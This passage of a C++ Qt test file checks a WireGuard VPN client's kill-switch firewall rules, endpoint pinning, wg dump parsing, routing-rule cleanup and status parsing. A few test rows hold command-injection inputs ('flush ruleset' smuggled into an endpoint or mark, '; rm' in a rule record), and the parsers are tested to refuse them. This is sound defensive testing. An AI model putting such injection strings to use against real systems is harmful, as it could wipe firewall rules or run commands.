        QCOMPARE(!endpoints, rules == "refused");
        if (!endpoints)
            return;
        // The empty last argument gives no mark and no port, so the accept lines here end right
        // after the destination port.
        const QString script = QString::fromStdString(killswitch::ruleset("Brontavia", *endpoints, {}));
        // Deleting a table that does not exist is an error in nft. Adding it first makes the
        // delete work both on the first run and when old rules are there.
        QVERIFY(script.startsWith("add table inet brontavia\ndelete table inet brontavia\n"));
        QVERIFY(script.contains("policy drop;\n\t\toifname \"lo\" accept\n\t\toifname \"Brontavia\" accept\n"));
        // The endpoints' exceptions alone name an address.
        QCOMPARE(script.count(QRegularExpression("ip6? daddr [0-9a-f]")), rules.isEmpty() ? 0 : 1);
        // An empty text is contained in any other, so for the peer without an endpoint the count
        // above does the checking. That count wants a hexadecimal digit after daddr, which is why
        // the discovery rule with its braces is not counted.
        QVERIFY(script.contains(rules));
    }

    // Behind the rules no name resolves, so a guarded tunnel's endpoints
    // become addresses before it is raised; the rest stays as it was.
    void endpointsArePinnedBeforeRaising_data()
    {
        QTest::addColumn<QString>("endpoint");
        QTest::addColumn<QString>("pinned"); // the line written, or "refused"
        QTest::addColumn<QString>("rule");   // the endpoint's accept line while raising
        QTest::addRow("an address") << "10.77.0.1:51820" << "Endpoint = 10.77.0.1:51820"
                                    << "ip daddr 10.77.0.1 udp dport 51820 accept";
        QTest::addRow("a name") << "vpn-1.example.net:51820" << "Endpoint = 192.0.2.7:51820"
                                << "ip daddr 192.0.2.7 udp dport 51820 accept";
        QTest::addRow("a name of IPv6") << "six.example.net:443" << "Endpoint = [2001:db8::7]:443"
                                        << "ip6 daddr 2001:db8::7 udp dport 443 accept";
        QTest::addRow("a name that does not resolve") << "gone.example.net:51820" << "refused" << "";
    }
    void endpointsArePinnedBeforeRaising()
    {
        QFETCH(QString, endpoint);
        QFETCH(QString, pinned);
        QFETCH(QString, rule);
        const QString text = QStringLiteral("[Interface]\nPrivateKey = %1\nAddress = 10.78.0.2/32\n\n"
                                            "[Peer]\nPublicKey = %2\nEndpoint = %3\nAllowedIPs = 10.78.0.0/24\n")
                                 .arg(kKeyA, kKeyB, endpoint);
        const auto resolve = +[](const std::string &host) -> std::optional<std::string> {
            if (host == "vpn-1.example.net")
                return "192.0.2.7";
            if (host == "six.example.net")
                return "2001:db8::7";
            return std::nullopt;
        };
        std::string why;
        const auto result = tunnel::pinEndpoints(text.toStdString(), resolve, &why);
        QCOMPARE(!result, pinned == "refused");
        if (!result) {
            // The message names the host without its port. It is written out here because a single
            // row is refused; another such row would need its own text.
            QCOMPARE(QString::fromStdString(why), "cannot resolve the endpoint gone.example.net");
            return;
        }
        // The expected text is the input with the endpoint's line replaced, so the comparison also
        // proves that the remaining lines keep their order and spelling.
        QString expected = text;
        expected.replace("Endpoint = " + endpoint, pinned);
        QCOMPARE(QString::fromStdString(result->config), expected);
        // The rules are built from the endpoints that pinning returned, not read from the text
        // again. The tunnel is not up yet, so there is no mark or port of its own to match.
        const QString script = QString::fromStdString(killswitch::ruleset("Brontavia", result->endpoints, {}));
        QVERIFY2(script.contains("\t\t" + rule + "\n"), qPrintable(script));
    }

    // One `wg show <interface> dump` gives the rules all they need: the
    // interface's line, then a line per peer.
    void aTunnelIsReadInOneDump_data()
    {
        QTest::addColumn<QString>("dump");
        QTest::addColumn<QString>("read"); // "fwmark port endpoints…", or "refused"
        // The interface's line has four fields separated by tabs: private key, public key,
        // listening port and the mark, which each row adds.
        const QString interface = kKeyA + "\t" + kKeyB + "\t41414\t";
        // A peer's line has eight fields, and the endpoint is the third. Each row fills in the
        // placeholder.
        const QString peer = kKeyB + "\t(none)\t%1\t10.78.0.0/24\t0\t0\t0\toff\n";
        QTest::addRow("full tunnel, two peers")
            << interface + "0xca6c\n" + peer.arg("10.77.0.1:51820") + peer.arg("[fd00::1]:443")
            << "51820 41414 10.77.0.1:51820 fd00::1:443";
        // The word off is read as mark 0, which then means that the tunnel has no mark to match.
        QTest::addRow("split tunnel") << interface + "off\n" + peer.arg("10.77.0.1:51820")
                                      << "0 41414 10.77.0.1:51820";
        QTest::addRow("a peer without endpoint") << interface + "off\n" + peer.arg("(none)") << "0 41414";
        QTest::addRow("no peer") << interface + "off\n" << "0 41414";
        // A dump always has the interface's line, so empty output means that nothing was read. A
        // tunnel without peers, the row above, is accepted.
        QTest::addRow("nothing") << "" << "refused";
        // Three fields where eight belong: the endpoint itself is readable, yet an incomplete line
        // refuses the whole dump.
        QTest::addRow("a peer's line cut short") << interface + "off\n" + kKeyB + "\t(none)\t10.77.0.1:51820\n"
                                                 << "refused";
        QTest::addRow("nft syntax in an endpoint")
            << interface + "off\n" + peer.arg("10.0.0.1 } ; flush ruleset ; {:1") << "refused";
        QTest::addRow("mark not a number") << interface + "0xzz\n" << "refused";
    }
    void aTunnelIsReadInOneDump()
    {
        QFETCH(QString, dump);
        QFETCH(QString, read);
        const auto parsed = killswitch::parseWgDump(dump.toStdString());
        QCOMPARE(!parsed, read == "refused");
        if (!parsed)
            return;
        QStringList got{QString::number(parsed->traffic.fwmark), QString::number(parsed->traffic.listenPort)};
        // Address and port are joined by a colon here just for the comparison. The parser has
        // taken the brackets off the IPv6 address, hence fd00::1:443 in the table.
        for (const killswitch::Endpoint &endpoint : parsed->endpoints)
            got << QString::fromStdString(endpoint.address) + ':' + QString::number(endpoint.port);
        QCOMPARE(got.join(' '), read);
    }

    // Only the tunnel's own packets may reach the endpoint: those wg-quick
    // marks in a full tunnel, else those sent from the tunnel's port.
    void killSwitchMatchesTheTunnelsOwnPackets_data()
    {
        QTest::addColumn<QString>("fwmark");     // what wg show prints
        QTest::addColumn<QString>("listenPort"); // what wg show prints
        QTest::addColumn<QString>("rule");       // the endpoint's accept line, or "refused"
        // Both a mark and a port are known, and the mark is the one used. The port matters only
        // when the mark is off, as in the split tunnel's row.
        QTest::addRow("full tunnel") << "0xca6c\n" << "41414\n" << "ip daddr 10.77.0.1 udp dport 51820 meta mark 0xca6c accept";
        // 51820 is 0xca6c, so either notation gives the same rule, written in hexadecimal.
        QTest::addRow("decimal mark") << "51820\n" << "41414\n" << "ip daddr 10.77.0.1 udp dport 51820 meta mark 0xca6c accept";
        QTest::addRow("split tunnel") << "off\n" << "41414\n" << "ip daddr 10.77.0.1 udp dport 51820 udp sport 41414 accept";
        QTest::addRow("mark not a number") << "0xzz\n" << "41414\n" << "refused";
        QTest::addRow("port out of range") << "off\n" << "70000\n" << "refused";
        QTest::addRow("nft syntax in the mark") << "1 accept ; flush ruleset\n" << "41414\n" << "refused";
    }
    void killSwitchMatchesTheTunnelsOwnPackets()
    {
        QFETCH(QString, fwmark);
        QFETCH(QString, listenPort);
        QFETCH(QString, rule);
        const auto mark = killswitch::parseWgFwmark(fwmark.toStdString());
        const auto port = killswitch::parseWgListenPort(listenPort.toStdString());
        // Either of the two being unreadable refuses the rules; there is no fallback to a rule
        // without the condition, which would open the endpoint to other programs.
        QCOMPARE(!mark || !port, rule == "refused");
        if (!mark || !port)
            return;
        const std::vector<killswitch::Endpoint> endpoints{{"10.77.0.1", false, 51820}};
        const QString script =
            QString::fromStdString(killswitch::ruleset("Brontavia", endpoints, {*mark, *port}, {}, {0, 998}));
        QVERIFY2(script.contains("\t\t" + rule + "\n"), qPrintable(script));
        // What keeps the machine on its link is there whatever the tunnel:
        // DHCP from the system's DHCP clients' sockets alone, discovery to
        // the link alone.
        QVERIFY(script.contains("meta nfproto ipv4 udp sport 68 udp dport 67 meta skuid { 0, 998 } accept\n"));
        // The same for DHCPv6, which has its own pair of ports; without it the machine could lose
        // its IPv6 address while the switch holds.
        QVERIFY(script.contains("meta nfproto ipv6 udp sport 546 udp dport 547 meta skuid { 0, 998 } accept\n"));
        // Each router lowers the hop limit, so a packet that still carries 255 has not crossed
        // one. The destinations are limited to the link's own addresses as well.
        QVERIFY(script.contains("icmpv6 type { nd-router-solicit, nd-router-advert, nd-neighbor-solicit, "
                                "nd-neighbor-advert } ip6 hoplimit 255 ip6 daddr { fe80::/10, ff02::/16 } accept\n"));
        // Built again with a single user id, because one id is written bare and several are
        // written as a set in braces.
        const QString rootOnly =
            QString::fromStdString(killswitch::ruleset("Brontavia", endpoints, {*mark, *port}, {}, {0}));
        QVERIFY(rootOnly.contains("udp dport 67 meta skuid 0 accept\n"));
        // What the machine forwards goes through the tunnel or nowhere.
        QVERIFY(script.contains("\tchain forward {\n\t\ttype filter hook forward priority 0; policy drop;\n"
                                "\t\toifname \"Brontavia\" accept\n\t\tiifname \"Brontavia\" accept\n\t}\n"));
        // The eight are loopback, the tunnel, the endpoint, DHCP for IPv4 and for IPv6, discovery,
        // and the two for forwarding. A further accept line changes the count and so cannot slip
        // in unnoticed.
        QCOMPARE(script.count(" accept\n"), 8);
    }

    // The service reads an interface over netlink, not by running ip: each
    // of this machine's interfaces reads as ip prints it; a name that is not
    // there, or could not be one, reads as nothing.
    void aLinkReadsAsIpPrintsIt()
    {
        const QStringList names = QDir(QStringLiteral("/sys/class/net")).entryList(QDir::Dirs | QDir::NoDotAndDotDot);
        QVERIFY(names.contains(QStringLiteral("lo")));
        for (const QString &name : names) {
            QProcess ip;
            ip.start(QStringLiteral("ip"), {"-details", "-json", "link", "show", "dev", name});
            QVERIFY(ip.waitForFinished(10000));
            const auto printed = readLinkIdentity(ip.readAllStandardOutput().toStdString());
            const auto read = readLinkOverNetlink(name.toStdString());
            QVERIFY2(printed && read, qPrintable(name));
            QCOMPARE(read->index, printed->index);
            QCOMPARE(QString::fromStdString(read->kind), QString::fromStdString(printed->kind));
        }
        for (const char *name : {"brt-absent0", "", "far-too-long-a-name"})
            QVERIFY2(!readLinkOverNetlink(name), name);
    }

    // The routing rules a full tunnel's up added are the two shapes wg-quick
    // adds, new since before the up; each is deleted by its priority and
    // every selector, and reads back from the record as it was written.
    void routingRulesOfAnUp()
    {
        const std::string before = R"([{"priority":0,"src":"all","table":"local"},)"
                                   R"({"priority":32766,"src":"all","table":"main"},)"
                                   R"({"priority":32000,"not":null,"src":"all","fwmark":"0x1","table":"7"}])";
        const std::string after = R"([{"priority":0,"src":"all","table":"local"},)"
                                  R"({"priority":32000,"not":null,"src":"all","fwmark":"0x1","table":"7"},)"
                                  R"({"priority":32764,"src":"all","table":"main","suppress_prefixlength":0},)"
                                  R"({"priority":32765,"not":null,"src":"all","fwmark":"0xca6c","table":"51820"},)"
                                  R"({"priority":32766,"src":"all","table":"main"}])";
        const auto was = routingrules::readRules("-4", before);
        const auto is = routingrules::readRules("-4", after);
        QVERIFY(was && is);
        const auto ours = routingrules::added(*was, *is);
        QCOMPARE(ours.size(), size_t(2));
        QCOMPARE(QString::fromStdString(routingrules::rulesText(ours)),
                 QStringLiteral("-4 32764 suppress table main\n-4 32765 fwmark 0xca6c table 51820\n"));
        QVERIFY(routingrules::readRulesText(routingrules::rulesText(ours)) == ours);
        std::string deletion;
        for (const std::string &word : routingrules::deletion(ours[1], "/sbin/ip"))
            deletion += word + ' ';
        QCOMPARE(QString::fromStdString(deletion),
                 QStringLiteral("/sbin/ip -4 rule delete priority 32765 not fwmark 0xca6c table 51820 "));
        QVERIFY(!routingrules::readRules("-4", "not json"));
        // A line of the record that is not one of ours is not read.
        QVERIFY(routingrules::readRulesText("-4 1 fwmark 0x1 table 7; rm\n-4 x suppress table main\n").empty());
    }

    // How many callers the service lets in: a few per account; the others
    // together leave room for root and the user at the seat.
    void callerAdmission()
    {
        const uid_t seat = 1000;
        CallerAdmission admission([&] { return std::optional<uid_t>(seat); });
        for (int i = 0; i < CallerAdmission::kMostPerAccount; ++i)
            QVERIFY(admission.admit(4323));
        QVERIFY(!admission.admit(4323));
        // Other accounts fill what is theirs, up to the room kept.
        int others = CallerAdmission::kMostPerAccount;
        for (uid_t uid = 5000; others < CallerAdmission::kMost - CallerAdmission::kKeptForRootAndTheSeat; ++uid)
            for (int i = 0; i < CallerAdmission::kMostPerAccount; ++i, ++others)
                QVERIFY(admission.admit(uid));
        QVERIFY(!admission.admit(6000));
        QVERIFY(admission.admit(seat));
        QVERIFY(admission.admit(0));
        // A connection closed gives its place back.
        admission.release(4323);
        QVERIFY(admission.admit(4323));
        QVERIFY(!admission.admit(4323));
    }

    // What the service reads of a process when it is asked: its start time,
    // its real uid, and the seat's active user.
    void processRecords()
    {
        const std::string stat = "4321 (a (strange) name) S 1 4321 4321 0 -1 4194560 100 0 0 0 1 2 0 0 20 0 1 0 "
                                 "987654 1000 100 18446744073709551615";
        QCOMPARE(processStartTime(stat).value_or(0), 987654ULL);
        QVERIFY(!processStartTime("4321 (sh) S 1"));
        QCOMPARE(processRealUid("Name:\tsh\nUid:\t4323\t0\t0\t0\nGid:\t1\n").value_or(1), uid_t(4323));
        QVERIFY(!processRealUid("Name:\tsh\n"));
        QCOMPARE(activeUidIn("# a comment\nACTIVE=c2\nACTIVE_UID=1000\n").value_or(0), uid_t(1000));
        QVERIFY(!activeUidIn("ACTIVE_UID=\n"));
        QVERIFY(!activeUidIn("ACTIVE_UID=10x\n"));
        // The peer of a socket of our own is this process, and stays so.
        int pair[2];
        QCOMPARE(::socketpair(AF_UNIX, SOCK_STREAM, 0, pair), 0);
        const auto who = PeerIdentity::ofSocket(pair[0]);
        QVERIFY(who);
        QCOMPARE(who->pid(), ::getpid());
        QCOMPARE(who->uid(), ::getuid());
        QVERIFY(who->stillTheCaller());
        ::close(pair[0]);
        ::close(pair[1]);
    }

#endif

    // What the privileged half says of the last handshake reaches the
    // client as it was meant: an age, none yet, or (unprivileged) unknown.
    void handshakeInTheStatus_data()
    {
        QTest::addColumn<QString>("line");
        QTest::addColumn<int>("kind");
        QTest::addColumn<int>("age");
        const auto text = [](std::optional<tunnel::HandshakeAge> handshake) {
            return QString::fromStdString(tunnel::statusLine(tunnel::Link::up, true, false, handshake));
        };
        QTest::addRow("age") << text(tunnel::HandshakeAge{42}) << int(LastHandshake::Kind::at) << 42;
        QTest::addRow("none yet") << text(tunnel::HandshakeAge{}) << int(LastHandshake::Kind::none) << 0;
        QTest::addRow("not told") << text(std::nullopt) << int(LastHandshake::Kind::unknown) << 0;
        QTest::addRow("negative") << R"({"interface":"up","kept":true,"killSwitch":false,"handshakeAge":-3})"
                                  << int(LastHandshake::Kind::unknown) << 0;
        QTest::addRow("text") << R"({"interface":"up","kept":true,"killSwitch":false,"handshakeAge":"9"})"
                              << int(LastHandshake::Kind::unknown) << 0;
    }
    void handshakeInTheStatus()
    {
        QFETCH(QString, line);
        QFETCH(int, kind);
        QFETCH(int, age);
        const std::optional<TunnelStatus> status = readTunnelStatus(line.toUtf8());
        QVERIFY(status);
        QCOMPARE(int(status->handshake.kind), kind);
        QCOMPARE(int(status->handshake.age.count()), age);
        QCOMPARE(status->link, TunnelStatus::Link::up);
        // Said only where the service cannot hold a kill switch at all.
        QVERIFY(status->killSwitchAvailable);
        const auto without = readTunnelStatus(QByteArray::fromStdString(
            tunnel::statusLine(tunnel::Link::up, true, false, std::nullopt, false)));
        QVERIFY(without && !without->killSwitchAvailable && !without->killSwitch);
    }

    // The addresses the service found for the build's names, as the window
    // reads them: only host names with address literals, each list once.
    void serviceHostsInTheStatus_data()
    {
        QTest::addColumn<QByteArray>("line");
        QTest::addColumn<QString>("expected"); // "name=address,address;..." in name order
        tunnel::Protection both;
        both.alwaysRequireVpn = true;
        both.blocking = true;
        both.serviceHosts = {{"api.brontavia.test", "192.0.2.7"}, {"ip.brontavia.test", "198.51.100.9"},
                             {"api.brontavia.test", "2001:db8::7"}, {"bad name\"", "192.0.2.8"},
                             {"ip.brontavia.test", "not-an-address"}};
        QTest::addRow("as the service writes them")
            << QByteArray::fromStdString(tunnel::statusLine(tunnel::Link::absent, false, false, std::nullopt, true, both))
            << "api.brontavia.test=192.0.2.7,2001:db8::7;ip.brontavia.test=198.51.100.9";
        QTest::addRow("what is not a name or an address is left out")
            << QByteArray(R"({"interface":"absent","kept":false,"killSwitch":false,"serviceHosts":)"
                          R"({"a b":["192.0.2.1"],"ok.test":["x",7,"10.0.0.1"],"none.test":[],"list.test":"10.0.0.2"}})")
            << "ok.test=10.0.0.1";
        QTest::addRow("not an object") << QByteArray(R"({"interface":"absent","serviceHosts":["api.test"]})") << "";
    }
    void serviceHostsInTheStatus()
    {
        QFETCH(QByteArray, line);
        QFETCH(QString, expected);
        const std::optional<TunnelStatus> status = readTunnelStatus(line);
        QVERIFY(status);
        QStringList names = status->protection.serviceHosts.keys();
        names.sort();
        QStringList seen;
        for (const QString &name : names)
            seen << name + u'=' + status->protection.serviceHosts.value(name).join(u',');
        QCOMPARE(seen.join(u';'), expected);
    }

#ifndef Q_OS_WIN
    // The tunnel's traffic as /proc/net/dev lists it, unprivileged.
    void tunnelTrafficFromProcNetDev_data()
    {
        QTest::addColumn<QByteArray>("text");
        QTest::addColumn<qlonglong>("received"); // -1: not found
        QTest::addColumn<qlonglong>("sent");
        const QByteArray head = "Inter-|   Receive                                                |  Transmit\n"
                                " face |bytes    packets errs drop fifo frame compressed multicast|bytes    packets errs "
                                "drop fifo colls carrier compressed\n"
                                "    lo:  123456     100    0    0    0     0          0         0   123456     100    0 "
                                "   0    0     0       0          0\n";
        QTest::addRow("the tunnel") << head + "Brontavia:   9000      30    0    0    0     0          0         0   "
                                              "48000     200    0    0    0     0       0          0\n"
                                    << 9000LL << 48000LL;
        QTest::addRow("wide numbers run into the colon")
            << head + "Brontavia:12345678901 1 0 0 0 0 0 0 98765432109 2 0 0 0 0 0 0\n" << 12345678901LL << 98765432109LL;
        QTest::addRow("a longer name is another interface")
            << head + "Brontavia2: 1 1 0 0 0 0 0 0 2 2 0 0 0 0 0 0\n" << -1LL << -1LL;
        QTest::addRow("no tunnel") << head << -1LL << -1LL;
        QTest::addRow("cut short") << head + "Brontavia: 1 2 3\n" << -1LL << -1LL;
    }
    void tunnelTrafficFromProcNetDev()
    {
        QFETCH(QByteArray, text);
        QFETCH(qlonglong, received);
        QFETCH(qlonglong, sent);
        const auto traffic = trafficIn(text, QStringLiteral("Brontavia"));
        QCOMPARE(traffic ? qlonglong(traffic->received) : -1LL, received);
        QCOMPARE(traffic ? qlonglong(traffic->sent) : -1LL, sent);
    }
#endif

    // Where a packet goes to make an idle tunnel shake hands: always an
    // address the tunnel routes.
    void nudgeTargets_data()
    {
        QTest::addColumn<QString>("interfaceLines");
        QTest::addColumn<QString>("allowedIps");
        QTest::addColumn<QString>("target");
        // Both servers lie inside the routed network; the first one listed is taken.
        QTest::addRow("the DNS server") << "DNS = 10.78.0.53, 10.78.0.54\n" << "10.78.0.0/24" << "10.78.0.53";
        QTest::addRow("a DNS name is skipped") << "DNS = 10.78.0.53, corp.example\n" << "0.0.0.0/0" << "10.78.0.53";
        QTest::addRow("the routed network's first host") << "" << "10.78.0.0/24" << "10.78.0.1";
        // A /32 names one host, so the address is used as it stands. Adding one would leave what
        // the tunnel routes.
        QTest::addRow("a single address") << "" << "10.78.0.7/32" << "10.78.0.7";
        // A default route covers every address and so points to no particular host. Without a DNS
        // server the target is then empty, and the caller has to expect that.
        QTest::addRow("the default route is no target") << "" << "0.0.0.0/0, ::/0" << "";
        QTest::addRow("past the default route") << "" << "0.0.0.0/0, 192.168.9.0/24" << "192.168.9.1";
    }
    void nudgeTargets()
    {
        QFETCH(QString, interfaceLines);
        QFETCH(QString, allowedIps);
        QFETCH(QString, target);
        const QString text = QStringLiteral("[Interface]\nPrivateKey = %1\nAddress = 10.78.0.2/32\n%2\n"
                                            "[Peer]\nPublicKey = %3\nEndpoint = 10.77.0.1:51820\nAllowedIPs = %4\n")
                                 .arg(kKeyA, interfaceLines, kKeyB, allowedIps);
        const Result<WireguardConfig> config = WireguardConfig::parse(text);
        QVERIFY2(config, qPrintable(config ? QString() : config.error()));
        QCOMPARE(tunnelwatch::nudgeTarget(*config), target);
    }

    // The pauses between tries double and stop at the limit.
    // The pauses double from the first to the longest; as shipped they stop
    // at five seconds, so a host that answers again is back soon.
    void reconnectPauses_data()
    {
        // 0 means that the row keeps the limit Timing comes with, so a change to that default
        // shows up in the second row.
        QTest::addColumn<qlonglong>("longest");
        QTest::addColumn<QList<qint64>>("pauses");
        // The sixth pause would be 64 seconds and is cut to 60; the later ones stay there.
        QTest::addRow("doubling to a minute") << 60LL << QList<qint64>({2, 4, 8, 16, 32, 60, 60, 60});
        QTest::addRow("as shipped") << 0LL << QList<qint64>({2, 4, 5, 5, 5, 5, 5, 5});
    }
    void reconnectPauses()
    {
        QFETCH(qlonglong, longest);
        QFETCH(QList<qint64>, pauses);
        tunnelwatch::Timing timing;
        if (longest > 0)
            timing.longestPause = std::chrono::seconds(longest);
        QList<qint64> seconds;
        // Attempts count from 1, and the first one already waits two seconds. The pause is in
        // milliseconds, hence the division.
        for (int attempt = 1; attempt <= 8; ++attempt)
            seconds << tunnelwatch::pauseAfter(attempt, timing).count() / 1000;
        QCOMPARE(seconds, pauses);
    }

    void connectTimeTexts()
    {
        const QDateTime at(QDate(2024, 5, 1), QTime(9, 3, 7, 123));
        QCOMPARE(connectTimeText(at), QStringLiteral("2024-05-01 09:03:07.123"));
        QCOMPARE(parseConnectTime(QStringLiteral("2024-05-01 09:03:07.123")), std::optional(at));
        // Digits finer than a millisecond are accepted and dropped, so the result equals the time
        // with three digits.
        QCOMPARE(parseConnectTime(QStringLiteral("2024-05-01 09:03:07.123456")), std::optional(at));
        QCOMPARE(parseConnectTime(QStringLiteral("2024-05-01T09:03:07.123")), std::optional(at));
        QVERIFY(!parseConnectTime(QStringLiteral("yesterday")));
        // It has the right shape, but there is no thirteenth month: the values are checked and not
        // just the pattern.
        QVERIFY(!parseConnectTime(QStringLiteral("2024-13-01 09:03:07.123")));
    }

    void elapsedTexts_data()
    {
        QTest::addColumn<qint64>("seconds");
        QTest::addColumn<QString>("text");
        QTest::addRow("zero") << qint64(0) << "00:00:00";
        QTest::addRow("3 h 4 min 5 s") << qint64(3 * 3600 + 4 * 60 + 5) << "03:04:05";
        // Hours run on past two digits and do not turn into days: 360059 seconds are 100 hours and
        // 59 seconds.
        QTest::addRow("100 hours") << qint64(100 * 3600 + 59) << "100:00:59";
        // A start time later than now gives a negative span, which is shown as zero and not with a
        // minus sign.
        QTest::addRow("negative (clock went back)") << qint64(-5) << "00:00:00";
    }
    void elapsedTexts()
    {
        QFETCH(qint64, seconds);
        QFETCH(QString, text);
        QCOMPARE(elapsedText(std::chrono::seconds(seconds)), text);
    }
};

BRONTAVIA_GUILESS_TEST_MAIN(TestTunnelConfig)
#include "tst_tunnel_config.moc"
